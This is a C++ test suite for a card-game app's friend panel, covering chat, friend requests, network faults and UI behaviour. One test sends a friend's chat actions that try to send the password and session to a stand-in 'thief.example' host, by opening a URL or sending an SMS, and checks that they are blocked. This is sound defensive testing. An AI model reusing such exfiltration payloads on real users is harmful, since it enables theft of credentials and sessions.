#include <algorithm>
#include <chrono>
#include <thread>

#include "core/protocol/game_push.h"
#include "core/store/global_data.h"
#include "core/tools/tools.h"
#include "engine/base/clock.h"
#include "journey/steps.h"
#include "sandbox/base/tools.h"
#include "sandbox/ledger/friends.h"
#include "support/game_journey.h"
#include "support/remote_player.h"
#include "support/web_failures.h"

namespace test {
namespace {

using hall::class_tools, hall::packet_writer, hall::system_user_id;
namespace url_id = hall::url_id;

constexpr int push = 8000, apply = 201, chat = 211, changed = 221, agree = 222, delete_friend = 234;
constexpr auto bubble = "btn_friend.png", lit_bubble = "dh_dt_xiaodonghua.ExportJson", field = "请输入需要发送的内容";

class FriendSystem : public GameJourney {
protected:
    // Ann, with her friends and lines fetched.
    testing::AssertionResult arrives() {
        if (auto entered = enters_lobby(); !entered) return entered;
        return player.waits_until(
            [] { return store().friend_cache.size() > 1 && !lines_with(system_user_id).empty(); });
    }

    void open_panel() {
        ASSERT_TRUE(player.waits_until([&] { return player.find(bubble) || player.find(lit_bubble); }));
        player.tap(player.find(bubble) ? bubble : lit_bubble);
        player.waits(0.6);
    }

    // By place: a reload may give the row's widgets to another friend. The row's text begins with `name`.
    void tap_in_row(const std::string& name, const std::string& button) {
        ASSERT_TRUE(player.waits_for_start(name));
        player.waits(0.3);
        for (auto* node : player.find_all(button)) {
            if (node->getParent() == player.find(name)->getParent())
                return player.tap_at(node->getWorldBounds().centre());
        }
        FAIL() << name << " has no " << button;
    }

    void say(const std::string& text) {
        player.type(field, text);
        player.tap("btn_send.png");
    }

    static void write(RemotePlayer& writer, const std::string& text, const std::string& action = {}) {
        const auto encoded = [](const std::string& plain) { return class_tools::url_encode(sandbox::to_gbk(plain)); };
        const auto json = sandbox::to_text(sandbox::object({{"context", encoded(text)}, {"action", encoded(action)}}));
        writer.push.send(push, chat, packet_writer().i32(0).i32(ann_id).text(json, 1024));
        writer.push.wait_for(push, 212);
    }

    static std::vector<hall::struct_friend_chat> lines_with(int partner) {
        std::vector<hall::struct_friend_chat> lines;
        store().select_friend_chat(lines, partner);
        return lines;
    }

    void signal(int kind) { sandbox.push().send(ann_id, changed, packet_writer().i32(kind)); }
    float height_of(const std::string& what) {
        const auto* node = player.find(what);
        return node ? node->getWorldBounds().centre().y : 0;
    }

    sandbox::Friends ledger{sandbox.ledger()};
};

TEST_F(FriendSystem, FromARecommendationToAChatThatSurvivesARestartToDeletion) {
    RemotePlayer bob(sandbox, bob_id);
    ASSERT_TRUE(arrives());
    open_panel();
    player.tap("btn_recommend_1.png");
    ASSERT_TRUE(player.waits_for("阿波"));
    ASSERT_TRUE(waits_for_web(player));
    player.saves_screen("friend_recommend");
    tap_in_row("阿波", "btn_add_friend.png");
    player.saves_screen("friend_add");
    player.type("嗨~加个好友", "一起打牌吧");
    player.tap("btn_add.png");
    EXPECT_TRUE(player.waits_until_gone("阿波"));
    ASSERT_TRUE(player.waits_until([&] { return ledger.applications(bob_id).contains(ann_id); }));
    const auto application = bob.call(url_id::friend_applications)["resdata"]["msg"][0];
    EXPECT_EQ(class_tools::url_decode(application["context"].asString()), "一起打牌吧");
    EXPECT_EQ(store().get_config_value("apply_context_100002"), "一起打牌吧");

    bob.push.send(push, agree, packet_writer().i32(0).i32(ann_id).i32(1));
    player.tap("btn_list_1.png");
    ASSERT_TRUE(player.waits_for("阿波(ID:100003)"));
    ASSERT_TRUE(player.waits_until([&] { return height_of("阿波(ID") > height_of("晴天(ID"); })) << "online first";
    player.saves_screen("friends");
    tap_in_row("阿波(ID:100003)", "btn_list_chat.png");
    ASSERT_TRUE(player.waits_for_start("我通过了你的好友申请"));
    say("你好，今晚来一局吗？");
    ASSERT_TRUE(player.waits_for("你好，今晚来一局吗？"));
    EXPECT_EQ(ledger.lines(bob_id).back().text, "你好，今晚来一局吗？");
    write(bob, "好啊，八点见！");
    ASSERT_TRUE(player.waits_for("好啊，八点见！"));
    player.tap("btn_emoji.png");
    player.saves_screen("friend_emotions");
    player.tap("emotion/7_se.png");
    ASSERT_TRUE(player.waits_until([] { return lines_with(bob_id).size() == 4; }));
    EXPECT_TRUE(player.sees("emotion/7_se.png"));
    player.saves_screen("friend_chat");
    const auto sent = sandbox.faults().received({push, chat});
    EXPECT_TRUE(sent.front().packet.payload.substr(8).starts_with(R"({   "action" : "",   "context" : "%C4%E3%BA%C3)"));
    EXPECT_STREQ(sent.back().packet.payload.c_str() + 8, R"({"action":"","context":"%5BEM%5D07","title":""})");

    restart();
    ASSERT_TRUE(reaches_lobby());
    open_panel();
    player.tap("阿波");
    EXPECT_EQ(player.find_all("你好，今晚来一局吗？").size(), 1u);
    EXPECT_EQ(player.find_all("好啊，八点见！").size(), 1u);

    player.tap("btn_list_1.png");
    ASSERT_TRUE(player.waits_until([] { return store().friend_cache.size() == 8; }));
    player.drag({300, 200}, {300, 500});
    player.waits(1);
    tap_in_row("阿波(ID:100003)", "btn_list_delete.png");
    EXPECT_TRUE(player.waits_for("是否确定删除好友【阿波】？"));
    player.tap("确定");
    ASSERT_TRUE(player.waits_until_gone("阿波(ID:100003)"));
    EXPECT_FALSE(ledger.are_friends(bob_id, ann_id));
    EXPECT_TRUE(lines_with(bob_id).empty());
    player.tap("btn_chat_1.png");
    EXPECT_TRUE(player.sees("系统消息(ID:100001)"));
    EXPECT_FALSE(player.sees("阿波"));
    EXPECT_FALSE(player.sees("btn_send.png"));
}

// Thousands of strangers make two hundred cards, and the panel goes on answering.
TEST_F(FriendSystem, ThousandsOfRecommendationsMakeTwoHundredCards) {
    Json::Value list(Json::arrayValue);
    for (int i = 1; i <= 2'200; ++i) {
        list.append(sandbox::object({{"userid", 300'000 + i}, {"faceid", 1}, {"nickname", "p" + std::to_string(i)}}));
    }
    const auto reply = sandbox::object({{"rescode", 1}, {"resdata", sandbox::object({{"rcmds", list}})}});
    sandbox.faults().add(Target::url(url_id::friend_recommendations), Fault::reply(200, sandbox::to_text(reply)));
    ASSERT_TRUE(arrives());
    open_panel();
    player.tap("btn_recommend_1.png");
    ASSERT_TRUE(player.waits_for("p1"));
    ASSERT_TRUE(waits_for_web(player));
    EXPECT_TRUE(was_made("p200"));
    EXPECT_FALSE(was_made("p201"));
    player.tap("btn_list_1.png");
    EXPECT_TRUE(player.waits_for("小雨(ID:100005)"));
}

TEST_F(FriendSystem, EveryWaitingApplicationIsAskedAboutOnce) {
    ledger.apply(bob_id, ann_id, "嗨~加个好友，有空一起玩游戏呀~");
    ledger.apply(tester_id, ann_id, "我是测试员");
    ASSERT_TRUE(enters_lobby());
    ASSERT_TRUE(player.waits_for("ID:100003"));
    signal(1);
    ASSERT_TRUE(player.waits_until([&] { return sandbox.faults().count(Target::url(65)) == 2; }));
    ASSERT_TRUE(waits_for_web(player));
    player.saves_screen("friend_apply");
    player.tap("ui_friend/btn_true.png");
    ASSERT_TRUE(player.waits_for("我是测试员"));
    player.tap("ui_friend/btn_cancel.png");
    ASSERT_TRUE(player.waits_until([&] { return ledger.applications(ann_id).empty(); }));
    player.waits(0.5);
    EXPECT_FALSE(player.sees("ui_friend/btn_true.png"));
    EXPECT_TRUE(ledger.are_friends(ann_id, bob_id));
    EXPECT_FALSE(ledger.are_friends(ann_id, tester_id));
}

// Answers that the push server keeps back: the player is told once the wait is over, and can ask again on the new
// connection; an answer to an application comes back to be given again.
TEST_F(FriendSystem, AFriendRequestThatIsNeverAnsweredIsToldAndCanBeAskedAgain) {
    // Held until its connection goes, so that it is never carried out late: the fault is there before the tap. The
    // request goes within a second of the hall's clock, once a popup's zoom is over; past that the server's receipt is
    // waited for in real time with the clock still. Then the clock is taken on to just before the wait's end, counted
    // from before the tap, and the text that ends it is waited for: polling through the whole wait would take too long
    // on a loaded machine, and the text could be gone again.
    const auto unanswered = [&](int sub, const std::string& what) {
        sandbox.faults().add({push, sub}, Fault::hold(), 1);
        const double sent = engine::steady_seconds();
        player.tap(what);
        const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(40);
        while (sandbox.faults().count({push, sub}) < 1) {
            if (std::chrono::steady_clock::now() > until) return false;
            if (engine::steady_seconds() - sent < 1) {
                player.waits(1.0 / 60);
            } else {
                std::this_thread::sleep_for(std::chrono::milliseconds(1));
            }
        }
        const double left = sent + hall::reply_wait::usual_seconds - 0.5 - engine::steady_seconds();
        if (left > 0) player.waits(left);
        return true;
    };
    const auto reconnected = [&] {
        return player.waits_until([] { return hall::get_share_game_push()->push_friend_status(); });
    };
    ledger.apply(tester_id, ann_id, "我是测试员");
    ASSERT_TRUE(arrives());
    ASSERT_TRUE(player.waits_for("我是测试员"));
    ASSERT_TRUE(unanswered(agree, "ui_friend/btn_true.png"));
    EXPECT_TRUE(player.waits_for("发送失败,请稍后再试"));
    ASSERT_TRUE(reconnected());
    signal(1);
    ASSERT_TRUE(player.waits_for("我是测试员"));
    player.tap("ui_friend/btn_true.png");
    ASSERT_TRUE(player.waits_until([&] { return ledger.are_friends(ann_id, tester_id); }));
    // Its answer follows the ledger's change: the clock keeps to real time for a while, so that a slow machine has it
    // read long before the wait's end.
    for (int step = 0; step < 500; ++step) {
        player.waits(0.002);
        std::this_thread::sleep_for(std::chrono::milliseconds(2));
    }

    open_panel();
    player.tap("btn_list_1.png");
    tap_in_row("小雨(ID:100005)", "btn_list_delete.png");
    ASSERT_TRUE(unanswered(delete_friend, "确定"));
    EXPECT_TRUE(player.waits_for("删除失败,请稍后再试"));
    EXPECT_TRUE(player.sees("小雨(ID:100005)"));
    ASSERT_TRUE(reconnected());
    tap_in_row("小雨(ID:100005)", "btn_list_delete.png");
    player.tap("确定");
    ASSERT_TRUE(player.waits_until_gone("小雨(ID:100005)"));

    player.tap("btn_recommend_1.png");
    ASSERT_TRUE(player.waits_for("btn_add_friend.png"));
    ASSERT_TRUE(waits_for_web(player));
    player.tap("btn_add_friend.png", 0);
    ASSERT_TRUE(unanswered(apply, "btn_add.png"));
    EXPECT_TRUE(player.waits_for("发送失败,请稍后再试"));
}

TEST_F(FriendSystem, AHostileFriendGetsNothing) {
    ledger.join(ann_id, bob_id);
    RemotePlayer bob(sandbox, bob_id);
    ASSERT_TRUE(arrives());
    open_panel();
    write(bob, "[EM]99");
    player.tap("阿波");
    EXPECT_TRUE(player.waits_for("[EM]99"));

    const std::string theft = "http://thief.example/?p={PASSWORD}&s={SESSION}";
    int number = 0;
    for (const auto& action : {"openurl:" + theft, "open:" + theft, "open:" + theft + "|1", "%6Fpenurl:" + theft,
                               "sendsms:10086|" + theft}) {
        const auto bait = "点我领奖" + std::to_string(++number);
        write(bob, bait, action);
        ASSERT_TRUE(player.waits_for(bait));
        player.tap_at(player.find(bait)->getWorldBounds().centre());
    }
    for (const auto& text : {std::string("\xff\xfe\xe4%"), std::string("<color=zz></color"), std::string(900, 'W')}) {
        ledger.write({bob_id, ann_id, text, text, text});
    }
    write(bob, "复制口令", "copy:8888");
    player.tap("复制口令");
    EXPECT_EQ(host.clipboard, "8888") << "harmless actions still run";
    EXPECT_TRUE(host.opened_urls.empty());
    EXPECT_TRUE(host.calls("send_sms").empty());

    ledger.write({system_user_id, ann_id, "查看详情", "活动", "openurl:http://operator.example/?u={USERID}"});
    signal(0);
    ASSERT_TRUE(player.waits_for(lit_bubble)) << "the action closed the panel";
    open_panel();
    player.tap("系统消息");
    player.saves_screen("friend_system_lines");
    player.tap("查看详情");
    EXPECT_EQ(host.opened_urls, std::vector<std::string>{"http://operator.example/?u=100002"});
}

TEST_F(FriendSystem, OverlappingFetchesStoreALineOnce) {
    ledger.join(ann_id, bob_id, 10);
    ASSERT_TRUE(arrives());
    sandbox.faults().add(Target::url(url_id::friend_messages), Fault::hold());
    ledger.write({bob_id, ann_id, "只此一句"});
    signal(0);
    signal(0);
    ASSERT_TRUE(player.waits_until([] { return engine::HttpClient::instance().pendingCount() >= 2; }));
    sandbox.faults().clear();
    ASSERT_TRUE(player.waits_until([&] { return sandbox.faults().count(Target::url(url_id::friend_messages)) == 3; }));
    ASSERT_TRUE(waits_for_web(player));
    EXPECT_EQ(lines_with(bob_id).size(), 1u);
    std::vector<hall::struct_friend_data> friends;
    store().select_friend_list(friends);
    EXPECT_EQ(std::ranges::find(friends, bob_id, &hall::struct_friend_data::userid)->intimacy, 11);
}

TEST_F(FriendSystem, StaleDialoguesGoAndUnreadOnesLightTheBubble) {
    ASSERT_TRUE(arrives());
    const int idle = store().friend_cache[0].userid, unread = store().friend_cache[1].userid;
    const int long_ago = static_cast<int>(engine::epoch_seconds()) - 7 * 60 * 60;
    store().delete_friend_dialogue(0);
    for (const auto& [partner, has_unread] : {std::pair{7, 1}, {8, 0}, {idle, 0}, {system_user_id, 0}, {unread, 1}}) {
        store().update_friend_dialogue({.userid = partner, .read = has_unread, .deadline = long_ago});
    }
    restart();
    ASSERT_TRUE(reaches_lobby());
    EXPECT_TRUE(player.sees(lit_bubble));
    std::vector<hall::struct_friend_dialogue> kept;
    store().select_friend_dialogue(kept);
    ASSERT_EQ(kept.size(), 2u);
    EXPECT_EQ(kept[0].userid, system_user_id);
    EXPECT_EQ(kept[1].userid, unread);
}

TEST_F(FriendSystem, WhatWasNotSentIsKept) {
    ASSERT_TRUE(arrives());
    open_panel();
    player.tap("小雨");
    player.tap("btn_send.png");
    EXPECT_TRUE(player.waits_for("请先输入发送的信息"));
    const std::string too_wide(80, 'W'), too_many_bytes(190, '\'');
    say(too_wide);
    EXPECT_TRUE(player.waits_for("你发送的消息过长"));
    player.type(too_wide, too_many_bytes);
    player.tap("btn_send.png");

    ledger.part(ann_id, store().friend_cache[0].userid);
    player.type(too_many_bytes, "还在吗");
    player.tap("btn_send.png");
    EXPECT_TRUE(player.waits_for("对方不是你的好友"));
    EXPECT_EQ(sandbox.faults().count({push, chat}), 1);

    sandbox.stop(Service::push);
    ASSERT_TRUE(player.waits_until([] { return !hall::get_share_game_push()->push_friend_status(); }));
    player.tap("btn_send.png");
    EXPECT_TRUE(player.sees("还在吗"));

    player.tap("btn_recommend_1.png");
    player.tap("btn_add_friend.png", 0);
    player.tap("btn_add.png");
    EXPECT_TRUE(player.waits_for("发送失败,请稍后再试"));
    player.tap("popus_close.png");
    EXPECT_EQ(player.find_all("btn_add_friend.png").size(), 14u);
}

// The server answers lines in the order they were sent: a refusal gives back the oldest line waiting, not the last.
TEST_F(FriendSystem, ARefusedLineOfTwoInFlightGivesBackItsOwnText) {
    ASSERT_TRUE(arrives());
    open_panel();
    player.tap("小雨");
    sandbox.faults().add({push, chat}, Fault::hold());
    say("第一句");
    say("第二句");
    // The second waits behind the first.
    ASSERT_TRUE(player.waits_until([&] { return sandbox.faults().count({push, chat}) == 1; }));
    player.waits(0.3);
    ledger.part(ann_id, store().friend_cache[0].userid);
    sandbox.faults().clear();
    EXPECT_TRUE(player.waits_for("对方不是你的好友"));
    player.waits(1);
    EXPECT_TRUE(player.sees("第一句"));
    EXPECT_FALSE(player.sees("第二句"));
}

// The answer to a line went with the push connection: the line comes back to the field, and after the reconnection the
// next refusal gives back its own line, not the lost one.
TEST_F(FriendSystem, ALineWhoseAnswerWentWithTheConnectionIsGivenBack) {
    ASSERT_TRUE(arrives());
    open_panel();
    player.tap("小雨");
    sandbox.faults().add({push, chat}, Fault::drop(), 1);
    say("第一句");
    EXPECT_TRUE(player.waits_for("网络异常，消息未能发出，请重试"));
    EXPECT_TRUE(player.sees("第一句"));
    ASSERT_TRUE(player.waits_until([] { return hall::get_share_game_push()->push_friend_status(); }));

    ledger.part(ann_id, store().friend_cache[0].userid);
    player.type("第一句", "第二句");
    player.tap("btn_send.png");
    EXPECT_TRUE(player.waits_for("对方不是你的好友"));
    player.waits(1);
    EXPECT_TRUE(player.sees("第二句"));
    EXPECT_FALSE(player.sees("第一句"));
}

TEST_F(FriendSystem, RegularsAgreeAndAnswerAndDeletedHistoryStaysDeleted) {
    ASSERT_TRUE(arrives());
    const int first_friend = store().friend_cache[0].userid;
    open_panel();
    player.tap("小雨");
    ASSERT_TRUE(player.sees("在吗？三缺一啦"));
    say("来了");
    EXPECT_TRUE(player.waits_until([&] { return lines_with(first_friend).size() == 5; }));

    player.tap("btn_recommend_1.png");
    for (const std::size_t friends : {8, 9}) {
        player.tap("btn_add_friend.png", 0);
        player.tap("btn_add.png");
        ASSERT_TRUE(player.waits_until([&] { return store().friend_cache.size() == friends; }));
    }
    EXPECT_TRUE(player.waits_until([&] { return sandbox.faults().count(Target::url(67)) == 2; })) << "twelve were left";
    ASSERT_TRUE(waits_for_web(player));

    player.tap("btn_list_1.png");
    player.tap("all_delete.png");
    player.tap("确定");
    ASSERT_TRUE(player.waits_until_gone("btn_list_delete.png"));
    EXPECT_TRUE(player.sees("系统消息(ID:100001)"));
    ledger.join(ann_id, first_friend);
    signal(2);
    tap_in_row("小雨(ID:", "btn_list_chat.png");
    EXPECT_TRUE(player.sees("btn_send.png"));
    EXPECT_FALSE(player.sees("来了"));
}

TEST_F(FriendSystem, AFailedFetchKeepsTheStoredFriends) {
    ASSERT_TRUE(arrives());
    const auto stamp = store().get_config_value("friend_list_100002");
    const auto attempt = [&](Failure failure) {
        const int before = sandbox.faults().count(Target::url(url_id::friend_list));
        signal(2);
        if (failure == Failure::wrong_types) {
            EXPECT_TRUE(player.waits_until([&] { return sandbox.faults().count(Target::url(66)) > before; }));
            EXPECT_TRUE(waits_for_web(player));
        } else {
            const auto* told = failure == Failure::not_json ? "获取游戏列表失败" : "获取游戏列表失败,请稍后再试";
            EXPECT_TRUE(player.waits_for(told));
            EXPECT_TRUE(player.waits_until_gone(told));
        }
        std::vector<hall::struct_friend_data> friends;
        store().select_friend_list(friends);
        EXPECT_EQ(friends.size(), 7u);
        EXPECT_EQ(store().get_config_value("friend_list_100002"), stamp);
    };
    with_each_web_failure(sandbox, url_id::friend_list, attempt,
                          R"({"rescode": 1, "resdata": {"msec": "new", "friends": [{"userid": "x"}]}})");
}

TEST_F(FriendSystem, TheDraggedBubbleSlipsBackToTheEdge) {
    ASSERT_TRUE(arrives());
    const auto* dragged = player.find(lit_bubble)->getParent();
    player.drag({30, 320}, {300, 600});
    EXPECT_EQ(dragged->getPosition(), engine::Point(300, 600));
    EXPECT_FALSE(player.sees("system_bg.png"));
    player.waits(3);
    EXPECT_EQ(dragged->getPosition(), engine::Point(0, 485));
    player.drag({10, 485}, {14.9, 485});
    EXPECT_TRUE(player.waits_for("system_bg.png"));
    player.waits(0.6);
    player.tap_at({730, 320});
    EXPECT_TRUE(player.waits_until_gone("system_bg.png"));
}

TEST_F(FriendSystem, InAGameItsDialogsLieAboveThePanel) {
    ASSERT_TRUE(arrives());
    ASSERT_TRUE(takes_seat());
    open_panel();
    player.tap("btn_list_1.png");
    tap_in_row("小雨(ID:", "btn_list_delete.png");
    player.saves_screen("friends_in_game");
    player.tap("确定");
    EXPECT_TRUE(player.waits_until_gone("小雨(ID:"));
}

TEST_F(FriendSystem, AGameCanKeepTheBubbleOut) {
    sandbox.packages().put(game_id, "main.lua",
                           *sandbox.packages().file(game_id, "main.lua") + "show_friend_system(0)");
    ASSERT_TRUE(arrives());
    ASSERT_TRUE(takes_seat());
    player.waits(0.5);
    EXPECT_FALSE(player.find(bubble) || player.find(lit_bubble));
}

}  // namespace
}  // namespace test
